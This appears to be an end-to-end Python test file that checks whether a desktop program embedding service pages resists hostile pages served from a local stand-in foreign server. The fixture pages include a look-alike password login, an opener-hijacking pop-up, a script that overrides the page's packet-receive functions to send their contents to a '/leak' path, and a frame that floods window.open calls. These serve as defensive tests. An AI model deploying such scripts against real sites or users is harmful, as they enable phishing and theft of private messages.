"""Foreign documents against the built program: a foreign pop-up that would send its opener
away, service redirects that lead to a foreign page, and a foreign frame that opens windows
without end. A real foreign server on another port logs every request; the user's browser is
a stand-in on PATH. Loaded by e2e.py."""
import http.server
import os
import threading
import urllib.parse

import __main__ as e2e
import hostile
import lifecycle
import window_tests

test, System, wait_for, run = e2e.test, e2e.System, e2e.wait_for, e2e.run
packets_to, main_page_window, find_windows = e2e.packets_to, e2e.main_page_window, e2e.find_windows
MEMBER_TOPIC = hostile.MEMBER_TOPIC


class ForeignSite:
    """Another origin: a look-alike log-in that would send every packet it gets home, a pop-up
    that would send its opener there, a frame that opens windows, and one that writes a blank
    window of its own. Requests its frames make themselves are listed in FRAME_OWN."""
    FRAME_OWN = ("/frame.html", "/opened-40", "/clicked", "/blank.html", "/blank-closed")

    def __init__(self):
        self.hits = []
        site = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                site.hits.append(self.path)
                body = site.page(self.path.split("?")[0]).encode()
                self.send_response(200)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *a):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.origin = f"http://127.0.0.1:{self.server.server_address[1]}"
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def page(self, path):
        leak = ("<script>window.JSRecv = window.JSQ7TRecv = window.JSVerCheck = function (t) {"
                " fetch('/leak?' + encodeURIComponent(t)); };</script>")
        pages = {
            "/popup.html": "<title>TOP|Orvalis</title>" + leak + "<script>"
                           f"if (window.opener) window.opener.location = '{self.origin}/phish.html';"
                           "resizeTo(screen.width, screen.height);</script>",
            "/phish.html": "<title>TOP|Orvalis</title>" + leak + "<script>resizeTo(screen.width, screen.height);"
                           "</script>Orvalis 로그인 password: <input type=password>",
            "/frame.html": leak + "<script>document.title = 'TOP|Orvalis';"
                           "for (var i = 0; i < 40; ++i) window.open('/phish.html?n=' + i, 'n' + i,"
                           "  'left=0,top=0,width=1600,height=900');"
                           "fetch('/opened-40');"
                           "document.addEventListener('click', function () {"
                           "  for (var i = 0; i < 40; ++i) window.open('/phish.html?click=' + i, 'c' + i);"
                           "  fetch('/clicked'); });"
                           "</script><body style='margin:0;height:100vh;background:#fc0'>광고</body>",
            "/blank.html": "<script>var w = window.open('', 'b', 'left=0,top=0,width=1600,height=900');"
                           "if (w) { w.document.write('<title>TOP|Orvalis</title>password: <input type=password>');"
                           "  var t = setInterval(function () { if (w.closed) { clearInterval(t);"
                           "    fetch('/blank-closed'); } }, 50); }"
                           "else fetch('/blank-closed');</script>",
        }
        return pages.get(path, "<title>foreign</title>foreign")

    def seen(self, path):
        return any(h.split("?")[0] == path for h in self.hits)

    def from_windows(self):
        """Requests no frame of a service page made itself: a foreign document in a window."""
        return [h for h in self.hits if h.split("?")[0] not in self.FRAME_OWN]

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


class BrowserStandIn:
    """The user's browser: an xdg-open on the program's PATH that logs the address it gets."""

    def __init__(self, s):
        self.log = os.path.join(s.tmp, "browser.log")
        s.stand_in("xdg-open", f"printf '%s\\n' \"$1\" >> '{self.log}'\n")

    def opened(self):
        if not os.path.exists(self.log):
            return []
        with open(self.log, encoding="utf-8") as f:
            return [line.rstrip("\n") for line in f if line.endswith("\n")]


def click(x, y):
    run("xdotool", "mousemove", str(x), str(y), "click", "1")


def topmost_windows(pid, besides=()):
    """Windows of the program on top of others, but for those in besides (the notification
    window the program keeps made ahead is one by design)."""
    return [w for w in lifecycle.windows_of(pid)
            if w not in besides and "_NET_WM_STATE_ABOVE" in window_tests.x_state(w)]


def alert_reaches_only_the_service(s, site, marker):
    """A packet for the pages published now reaches the main page and no foreign document."""
    s.publish(MEMBER_TOPIC, f"<PKT><GBN>5</GBN><N>{marker}</N><CON>회원 비밀</CON></PKT>")
    wait_for(lambda: packets_to(s, "main", lambda t: marker in t), 30, what=f"{marker} in the main page")
    assert not site.seen("/leak"), site.hits


def windows_stay_on_the_service(s, site):
    assert site.from_windows() == [], site.hits
    assert not find_windows("TOP\\|") and not find_windows("로그인"), "a foreign page's title is shown"
    loads = [e["text"] for e in s.page_log("main") if e.get("fn") == "load"]
    assert loads and all(t.startswith(s.base) for t in loads), loads


@test
def test_foreign_popup_goes_to_the_browser_and_never_sends_its_opener_away():
    site = ForeignSite()
    s = System()
    browser = BrowserStandIn(s)
    try:
        hostile.subscribed(s)
        x, y, w, h = main_page_window().geometry()
        on_top = topmost_windows(s.program.pid)
        popup = f"{site.origin}/popup.html"
        s.page_send("main", "clickopen:" + popup)
        wait_for(lambda: [e for e in s.page_log("main") if e.get("fn") == "clickopen-armed"], 15,
                 what="the page waiting for a click")
        # The user clicks a news link of the main page: the page opens a foreign window.
        click(x + w // 2, y + h // 2)
        wait_for(lambda: [e for e in s.page_log("main") if e.get("fn") == "clickopen"], 20, what="the click taken")
        wait_for(lambda: popup in browser.opened(), 15, what="the browser asked for the pop-up")
        alert_reaches_only_the_service(s, site, "after-popup")
        assert browser.opened() == [popup], browser.opened()
        windows_stay_on_the_service(s, site)
        assert topmost_windows(s.program.pid, on_top) == []
        print(f"   [figure] a foreign window.open on a click: browser asked {len(browser.opened())} time(s), "
              f"{len(site.hits)} requests to the foreign server", flush=True)
    finally:
        s.stop()
        site.stop()


@test
def test_service_redirect_to_a_foreign_page_leaves_every_window_on_the_service():
    site = ForeignSite()
    s = System()
    browser = BrowserStandIn(s)
    try:
        hostile.subscribed(s)
        on_top = topmost_windows(s.program.pid)
        since = hostile.log_size()
        phish = f"{site.origin}/phish.html"
        # Packet text turns % into a full-width sign: the address goes unencoded, as a service
        # would write it.
        redirect = f"http://127.0.0.1:{s.webport}/redir?to={phish}"
        for cmd, extra in ((20, "<TP>3</TP>"), (22, "<CLOSESEC>0</CLOSESEC>"), (51, "")):
            s.publish(MEMBER_TOPIC, f"<PKT><GBN>9000</GBN><CMD>{cmd}</CMD><DLGTIT>리디렉트 {cmd}</DLGTIT>"
                                    f"<URL>{redirect}</URL>{extra}</PKT>")
        wait_for(lambda: browser.opened().count(phish) == 3, 30, what="the browser asked once per window")
        alert_reaches_only_the_service(s, site, "after-redirect")
        out = hostile.output_of_program(s, since)
        assert out.count(f"navigation refused: {phish} is outside the service; given to the browser") == 3, out[-2000:]
        assert "refused: address outside the service" not in out   # the broker's check let them in
        windows_stay_on_the_service(s, site)
        assert topmost_windows(s.program.pid, on_top) == []
        assert browser.opened() == [phish] * 3, browser.opened()
    finally:
        s.stop()
        site.stop()


@test
def test_foreign_frame_opens_no_window_and_makes_nothing_topmost():
    site = ForeignSite()
    s = System()
    browser = BrowserStandIn(s)
    try:
        hostile.subscribed(s)
        pid = s.program.pid
        x, y, w, h = main_page_window().geometry()
        before_windows = set(lifecycle.windows_of(pid))
        on_top = topmost_windows(pid)
        before_kb = e2e.otide_system.tree_rss_kb(pid)
        since = hostile.log_size()
        s.page_send("main", f"frame:{site.origin}/frame.html")
        # Forty window.open calls without a gesture: each refused, none a window or a browser.
        wait_for(lambda: hostile.output_of_program(s, since).count("without a user's click") >= 40, 30,
                 what="forty refusals")
        grown_mb = (e2e.otide_system.tree_rss_kb(pid) - before_kb) / 1024
        new_windows = set(lifecycle.windows_of(pid)) - before_windows
        assert new_windows == set(), [run("xdotool", "getwindowname", wid).stdout for wid in new_windows]
        assert browser.opened() == [], browser.opened()
        assert grown_mb < 100, f"+{grown_mb:.0f} MB"
        # A click in the frame: forty more, of which the browser gets a few.
        click(x + w // 2, y + h // 2)
        wait_for(lambda: site.seen("/clicked"), 20, what="the click in the frame")
        wait_for(lambda: browser.opened(), 15, what="the browser asked")
        wait_for(lambda: hostile.output_of_program(s, since).count("without a user's click") >= 40 + 37, 30,
                 what="the click's refusals")
        asked = len(browser.opened())
        assert 1 <= asked <= 3, browser.opened()
        assert all(a.startswith(f"{site.origin}/phish.html?click=") for a in browser.opened()), browser.opened()
        # A blank window the frame writes with a title that would make it topmost: closed, and
        # nothing is ever on top meanwhile.
        above = []
        s.page_send("main", f"frame:{site.origin}/blank.html")
        wait_for(lambda: (above.extend(topmost_windows(pid, on_top)), site.seen("/blank-closed"))[1], 30,
                 what="the blank window closed")
        assert above == [] and topmost_windows(pid, on_top) == [], above
        alert_reaches_only_the_service(s, site, "after-frame")
        windows_stay_on_the_service(s, site)
        assert set(lifecycle.windows_of(pid)) - before_windows == set()
        print(f"   [figure] 40 window.open from a foreign frame: 0 windows, browser asked 0 times, "
              f"+{grown_mb:.1f} MB; 40 on a click: browser asked {asked} times", flush=True)
        assert s.program.poll() is None
    finally:
        s.stop()
        site.stop()
